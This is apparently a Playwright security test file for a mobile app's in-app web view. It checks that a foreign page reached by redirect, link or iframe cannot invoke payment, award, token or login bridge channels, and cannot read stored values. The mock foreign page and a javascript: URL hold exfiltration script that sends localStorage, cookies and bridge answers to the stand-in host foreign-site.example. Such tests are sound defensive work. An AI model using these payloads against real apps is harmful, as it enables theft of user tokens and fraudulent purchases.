import type { Browser, Page, Route } from 'playwright-core';
import { currentRoute, launchChromium, logIn, openApp, pushRoute, webHost } from './support/page';

type AppWindow = {
  __lanqiSim?: { pexor: { purchases: unknown[] } };
  __lanqiSimHost?: { callsTo(channel: string, method?: string): Array<{ args: { strCmd?: string } | null }> };
};

/** A seeded, registered man that no other browser test logs in as. */
const USER = '200034';
const FOREIGN = 'http://foreign-site.example';

/**
 * The foreign site's page: it calls every channel that would pay, claim, navigate or answer
 * (posting straight to the app's window, as the bridge script of a product page does, and
 * never saying where it is), reads whatever storage it can reach, and sends all it heard and
 * read home.
 */
function foreignPage(uid: string): string {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Foreign</title></head><body><p>foreign</p>
<script>
(function () {
  function home(path, data) {
    return fetch('${FOREIGN}/' + path, { method: 'POST', body: JSON.stringify(data) }).catch(function () {});
  }
  ['cbPay', 'cbAward', 'cbToken', 'cbLogin', 'cbProfile'].forEach(function (name) {
    window[name] = function (v) { home('answer', { name: name, value: v }); };
  });
  window.addEventListener('message', function (e) { home('heard', { origin: e.origin, data: e.data }); });
  var targets = [window.top];
  if (window.parent !== window.top) targets.push(window.parent);
  function channel(ch, t) {
    targets.forEach(function (w) { w.postMessage({ lanqi: 'channel', ch: ch, t: t }, '*'); });
  }
  channel('jsbridge_pexorPay', JSON.stringify({ openid: ${Number(uid)}, num: '80', price: '8', orderId: 'foreign-1', callback: 'cbPay' }));
  channel('jc_service_receive_award', JSON.stringify({ uid: ${Number(uid)}, taskName: 'DailyFirstChat', callback: 'cbAward' }));
  channel('jc_account_getOpenSDKVexaToken', JSON.stringify({ callback: 'cbToken' }));
  channel('jc_performance_profile', JSON.stringify({ callback: 'cbProfile' }));
  channel('jc_ui_open_navite', 'setting_page');
  channel('jc_ui_popback', '');
  targets.forEach(function (w) {
    w.postMessage({ lanqi: 'navigate', id: 1, url: 'jsbridge://login/loginConnectVexa?callback=cbLogin' }, '*');
  });
  var read = { cookie: document.cookie };
  try { read.own = JSON.stringify(localStorage); } catch (e) { read.own = String(e); }
  try { read.top = JSON.stringify(window.top.localStorage); } catch (e) { read.top = 'refused'; }
  try { read.topCookie = window.top.document.cookie; } catch (e) { read.topCookie = 'refused'; }
  home('read', read).then(function () { home('done', {}); });
})();
</script></body></html>`;
}

/** An allowed page of the web host (with its bridge script) holding the given body. */
function allowedPage(title: string, body: string): string {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>${title}</title>
<script src="/bridge.js"></script></head><body>${body}</body></html>`;
}

interface Attack {
  name: string;
  /** The allowed page's path on the web host, and how it is answered. */
  path: string;
  serve: (route: Route) => Promise<void>;
  /** What the test does on the allowed page to reach the foreign one. */
  act: (page: Page) => Promise<void>;
}

const frame = (page: Page) => page.frameLocator('[data-testid="web_page.web_view.frame"]');

const ATTACKS: Attack[] = [
  {
    // (A 302 answered by the route is followed by the browser without the route seeing the next hop.)
    name: 'an allowed page redirects to it',
    path: '/app/moved.html',
    serve: (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: allowedPage('Moved', `<meta http-equiv="refresh" content="0; url=${FOREIGN}/pay.html">`),
      }),
    act: async () => undefined,
  },
  {
    name: 'a link of an allowed page is followed to it',
    path: '/app/links.html',
    serve: (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: allowedPage('Links', `<a id="out" href="${FOREIGN}/pay.html">外站</a>`),
      }),
    act: async (page) => {
      await frame(page).locator('#out').click();
    },
  },
  {
    name: 'an allowed page holds it in a frame of its own',
    path: '/app/framed.html',
    serve: (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: allowedPage('Framed', `<iframe src="${FOREIGN}/pay.html"></iframe>`),
      }),
    act: async () => undefined,
  },
];

/** Everything the app's origin keeps for this user: storage values and its own cookies. */
async function storedValues(page: Page): Promise<string[]> {
  const values = await page.evaluate(() => {
    const out: string[] = [];
    for (let i = 0; i < localStorage.length; i++) out.push(localStorage.getItem(localStorage.key(i)!) ?? '');
    for (const c of document.cookie.split(';')) out.push(c.slice(c.indexOf('=') + 1).trim());
    return out;
  });
  // Short values (flags, small numbers) could turn up anywhere by chance.
  return values.filter((v) => v.length >= 8);
}

describe('a foreign site in the in-app web page', () => {
  let browser: Browser;
  let pages: string;
  beforeAll(async () => {
    browser = await launchChromium();
    pages = await webHost();
  });
  afterAll(async () => {
    await browser.close();
  });

  it.each(ATTACKS.map((a) => [a.name, a] as const))(
    'gets no purchase, award, answer, navigation or stored value when %s',
    async (_name, attack) => {
      const { page, errors } = await openApp(browser, `?as=${USER}&os=android`);
      await logIn(page);
      const received: Array<{ path: string; body: string; headers: Record<string, string> }> = [];
      let done!: () => void;
      const finished = new Promise<void>((ok) => (done = ok));
      await page.route(`${FOREIGN}/**`, async (route) => {
        const req = route.request();
        const path = new URL(req.url()).pathname;
        received.push({ path, body: req.postData() ?? '', headers: req.headers() });
        if (path === '/done') done();
        if (path === '/pay.html') return route.fulfill({ contentType: 'text/html', body: foreignPage(USER) });
        return route.fulfill({ status: 204, body: '' });
      });
      await page.route(`${pages}${attack.path}`, (route) => attack.serve(route));
      const awardCalls = () =>
        page.evaluate(
          () =>
            (globalThis as unknown as AppWindow)
              .__lanqiSimHost!.callsTo('litepim/cs')
              .filter((c) => /Award/i.test(c.args?.strCmd ?? '')).length,
        );
      const awardsBefore = await awardCalls();

      await pushRoute(page, '/web_page', `${pages}${attack.path}`);
      await attack.act(page);
      await finished;
      // The foreign messages were posted before its last request: a later task of the app runs after them.
      await page.evaluate(() => new Promise((ok) => setTimeout(ok, 300)));
      await expect(currentRoute(page)).resolves.toBe('/web_page');
      expect(await page.evaluate(() => (globalThis as unknown as AppWindow).__lanqiSim!.pexor.purchases.length)).toBe(
        0,
      );
      expect(await awardCalls()).toBe(awardsBefore);
      expect(received.filter((r) => r.path === '/answer' || r.path === '/heard')).toEqual([]);
      const read = JSON.parse(received.find((r) => r.path === '/read')!.body) as Record<string, string>;
      expect(read).toMatchObject({ top: 'refused', topCookie: 'refused' });
      const sent = JSON.stringify(received);
      for (const value of await storedValues(page)) expect(sent).not.toContain(value);
      expect(errors).toEqual([]);
    },
  );

  it('refuses a javascript: address: the page shows its load failure and nothing leaves', async () => {
    const { page, errors } = await openApp(browser, `?as=${USER}&os=android`);
    await logIn(page);
    const received: string[] = [];
    await page.route(`${FOREIGN}/**`, (route) => {
      received.push(route.request().url());
      return route.fulfill({ status: 204, body: '' });
    });
    await pushRoute(
      page,
      '/web_page',
      `javascript:fetch('${FOREIGN}/leak?d='+encodeURIComponent(JSON.stringify(localStorage)))`,
    );
    await page.getByTestId('web_page').waitFor();
    // Whatever the address would have run has run by a later task of the app.
    await page.evaluate(() => new Promise((ok) => setTimeout(ok, 300)));
    expect(received).toEqual([]);
    await page.getByTestId('web_page.load_failed').waitFor();
    expect(await page.locator('iframe').count()).toBe(0);
    // The app itself still answers: the page closes from its back arrow.
    await page.getByTestId('web_page.back').click();
    await page.getByTestId('web_page').waitFor({ state: 'detached' });
    expect(errors).toEqual([]);
  });
});
